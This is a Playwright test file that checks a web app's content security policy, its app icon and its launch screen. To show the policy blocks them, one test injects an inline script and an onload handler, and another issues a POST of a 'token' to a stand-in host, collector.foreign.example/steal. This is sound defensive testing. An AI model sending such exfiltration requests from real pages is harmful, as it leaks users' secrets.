/*
 * Checks the content security policy of the served page, then the icon and the launch screen shown
 * before the app takes over. The policy tests read the meta tag, provoke blocked scripts and
 * requests, and walk through signed-in pages expecting silence. Violations are gathered inside the
 * page by a listener that has to be installed before the first navigation, and are read back
 * through the function that `recordViolations` returns. The signed-in tests also collect console
 * messages about the policy on the test's side, where they outlast a page load.
 */
import type { Locator, Page } from '@playwright/test';
import { backendUrl, expect, snap, test } from './fixtures';
import { accounts } from './support/accounts';
import { backendUrlFor } from './support/ports';
import { signIn } from './support/session';

/**
 * One blocked action. `directive` is the effective one, so a breach of the `script-src` rule
 * appears as `script-src-elem` or `script-src-attr`; `blocked` is an address, or the word `inline`
 * for code written into the page.
 */
interface Violation {
  directive: string;
  blocked: string;
}

/** Records every content security policy violation the page reports, from its first script on. */
async function recordViolations(page: Page): Promise<() => Promise<Violation[]>> {
  // An init script runs again in each new document, ahead of the page's own scripts. The list
  // therefore starts empty after a `goto` or reload, and has to be read before leaving the page it
  // is about.
  await page.addInitScript(() => {
    const w = window as unknown as { __violations: { directive: string; blocked: string }[] };
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      w.__violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
    });
  });
  // Reads the list anew at each call, which is what lets the tests poll it.
  return () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
}

/**
 * Turns a policy into a map from directive to its sources: `script-src 'self'; object-src 'none'`
 * becomes `script-src` with `['self']` and `object-src` with `['none']`, the single quotes being
 * part of each source. The empty part after a closing semicolon ends up under an empty name, which
 * no check looks at.
 */
function directivesOf(policy: string): Record<string, string[]> {
  return Object.fromEntries(
    policy.split(';').map((part) => {
      const [name = '', ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  );
}

test.describe('content security policy', () => {
  test('the served page declares the strict policy before anything loads', async ({ page }) => {
    // Reads the raw HTML rather than the DOM, because position matters: a policy in a meta tag
    // does not cover what the parser met before it.
    const response = await page.request.get('/');
    const html = await response.text();
    const metaAt = html.indexOf('http-equiv="Content-Security-Policy"');
    // `indexOf` gives -1 for a missing tag, which fails here. The next two lines likewise fail if
    // the page has no script or link at all.
    expect(metaAt).toBeGreaterThan(0);
    expect(metaAt).toBeLessThan(html.indexOf('<script'));
    expect(metaAt).toBeLessThan(html.indexOf('<link'));

    await page.goto('/login');
    const policy = directivesOf(
      (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '',
    );
    // With `'none'` as the default, a kind of resource without a directive of its own is refused.
    expect(policy['default-src']).toEqual(["'none'"]);
    expect(policy['script-src']).toEqual(["'self'"]);
    expect(policy['style-src']).toEqual(["'self'"]);
    expect(policy['font-src']).toEqual(["'self'"]);
    expect(policy['object-src']).toEqual(["'none'"]);
    expect(policy['frame-src']).toEqual(["'none'"]);
    expect(policy['base-uri']).toEqual(["'none'"]);
    expect(policy['form-action']).toEqual(["'none'"]);
    // The build's own backend, and the loopback stand-ins of all workers (each page uses its own).
    const built = backendUrlFor(0);
    expect(policy['connect-src']).toEqual(["'self'", built, 'http://127.0.0.1:*']);
    expect(policy['img-src']).toEqual(["'self'", 'data:', 'blob:', built, 'http://127.0.0.1:*']);
  });

  test('an injected inline script or handler does not run', async ({ page }) => {
    const violations = await recordViolations(page);
    await page.goto('/login');
    // The field is drawn by the app, so the app's own script has run under the policy before
    // anything is injected.
    await expect(page.locator('input[name="phoneField"]')).toBeVisible();
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = "script";';
      document.head.append(script);
      const holder = document.createElement('div');
      // The picture comes from the page's own origin, which `img-src` allows, so the refusal
      // concerns the `onload` code and not the image.
      holder.innerHTML = '<img src="/app-icon.svg?x" onload="window.__injected = \'handler\'">';
      document.body.append(holder);
    });
    // Violation events arrive a little later, hence the poll. The order is that of the injection:
    // first the script element, then the attribute.
    await expect
      .poll(async () => (await violations()).map((v) => v.directive))
      .toEqual(['script-src-elem', 'script-src-attr']);
    expect((await violations()).every((v) => v.blocked === 'inline')).toBe(true);
    // Either piece of code would have left its own word here, so a failure tells which one ran.
    expect(
      await page.evaluate(() => (window as unknown as { __injected?: string }).__injected),
    ).toBeUndefined();
  });

  test('a request or an image from a foreign origin is blocked', async ({ page }) => {
    const violations = await recordViolations(page);
    await page.goto('/login');
    await expect(page.locator('input[name="phoneField"]')).toBeVisible();
    const outcome = await page.evaluate(async () => {
      new Image().src = 'https://images.foreign.example/pixel.png';
      try {
        // `fetch` also rejects when a host cannot be reached, so `refused` alone proves little;
        // the recorded violations below show that the policy stopped it.
        await fetch('https://collector.foreign.example/steal', { method: 'POST', body: 'token' });
        return 'sent';
      } catch {
        return 'refused';
      }
    });
    expect(outcome).toBe('refused');
    // Sorted because the image and the request may be reported in either order.
    await expect
      .poll(async () => (await violations()).map((v) => `${v.directive} ${v.blocked}`).sort())
      .toEqual([
        'connect-src https://collector.foreign.example/steal',
        'img-src https://images.foreign.example/pixel.png',
      ]);
  });

  test('the app works under the policy: signing in and the main pages report no violation', async ({
    page,
    appLanguage,
  }) => {
    const violations = await recordViolations(page);
    const refused: string[] = [];
    page.on('console', (message) => {
      if (/Content Security Policy/i.test(message.text())) refused.push(message.text());
    });
    await signIn(page, accounts.restaurantOwner, appLanguage);
    for (const path of ['/orders', '/kitchen', '/notifications', '/working-hours']) {
      await page.goto(path);
      await expect(page.locator('[data-layer-state="top"] [data-testid="store-body"]')).toBeVisible();
      await page.waitForLoadState('networkidle');
      // Checked inside the loop because the next `goto` empties the list. Passing `path` names the
      // page in a failure.
      expect(await violations(), path).toEqual([]);
    }
    expect(refused).toEqual([]);
  });

  test('the store logo and cover and a coupon picture that the backend serves load under the policy', async ({
    page,
    appLanguage,
  }, testInfo) => {
    const violations = await recordViolations(page);
    const refused: string[] = [];
    page.on('console', (message) => {
      if (/Content Security Policy/i.test(message.text())) refused.push(message.text());
    });
    // `complete` is also true for an image that failed to load, so a natural width above zero is
    // what proves that a picture was decoded.
    const drawn = (image: Locator) =>
      expect
        .poll(() =>
          image.evaluate((element: HTMLImageElement) => (element.complete ? element.naturalWidth : 0)),
        )
        .toBeGreaterThan(0);
    await signIn(page, accounts.restaurantOwner, appLanguage);

    await page.goto('/store/profile');
    const pictures = page.locator('[data-layer-state="top"] .zk-image-picker__image');
    // `all()` does not wait for elements, so the count has to be settled before the loop.
    await expect(pictures).toHaveCount(2);
    for (const picture of await pictures.all()) {
      // On the worker's own stand-in, which is plain http on this machine.
      expect(await picture.getAttribute('src')).toMatch(
        new RegExp(`^${backendUrl.replaceAll('.', '\\.')}/media/stores/1/`),
      );
      await drawn(picture);
    }
    await pictures.first().scrollIntoViewIfNeeded();
    await snap(page, `pictures-store-profile-${testInfo.project.name}`);

    await page.goto('/coupons');
    const coupon = page.locator('[data-layer-state="top"] [data-testid="couponCard"]').first().locator('img');
    await expect(coupon).toHaveAttribute('src', /\/media\/coupons\//);
    await drawn(coupon);
    await snap(page, `pictures-coupons-${testInfo.project.name}`);

    await page.waitForLoadState('networkidle');
    // This list covers the coupons page, the last document loaded; `refused` holds the messages
    // since before sign-in.
    expect(await violations()).toEqual([]);
    expect(refused).toEqual([]);
  });
});

test.describe('app icon and launch screen', () => {
  test('the page loads its icon, and nothing it asks for is missing', async ({ page }) => {
    const missing: string[] = [];
    // Registered before the navigation, so the responses of the first load are counted too.
    page.on('response', (response) => {
      if (response.status() >= 400) missing.push(`${response.status()} ${response.url()}`);
    });
    await page.goto('/login');
    await expect(page.locator('input[name="phoneField"]')).toBeVisible();
    const icon = await page.locator('link[rel="icon"]').getAttribute('href');
    expect(icon).toBe('/app-icon.svg');
    const served = await page.request.get(icon ?? '');
    expect(served.status()).toBe(200);
    expect(served.headers()['content-type']).toContain('image/svg+xml');
    await page.waitForLoadState('networkidle');
    expect(missing).toEqual([]);
  });

  test('the logo shows while the app starts, until the first page replaces it', async ({
    page,
  }, testInfo) => {
    // The promise runs its callback at once, so the empty function is replaced by the real
    // resolver before the test can call `release`.
    let release: () => void = () => undefined;
    const held = new Promise<void>((resolve) => (release = resolve));
    // Hold the app's entry script back, as a slow device would take its time to start.
    await page.route(/\/assets\/index-[^/]+\.js$/, async (route) => {
      await held;
      await route.continue();
    });
    // The default would wait for the load event, which cannot come while the entry script is held;
    // `commit` returns as soon as the response has begun.
    await page.goto('/login', { waitUntil: 'commit' });
    const launch = page.getByTestId('launch-screen');
    await expect(launch).toBeVisible();
    await expect(launch.getByRole('img', { name: 'زلفورا متاجر' })).toBeVisible();
    await expect
      .poll(() =>
        launch.locator('img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0),
      )
      .toBe(true);
    await snap(page, `launch-screen-${testInfo.project.name}`);
    release();
    await expect(page.locator('input[name="phoneField"]')).toBeVisible();
    // A count of zero means the launch screen has left the DOM and is not merely hidden behind the
    // first page.
    await expect(launch).toHaveCount(0);
  });
});
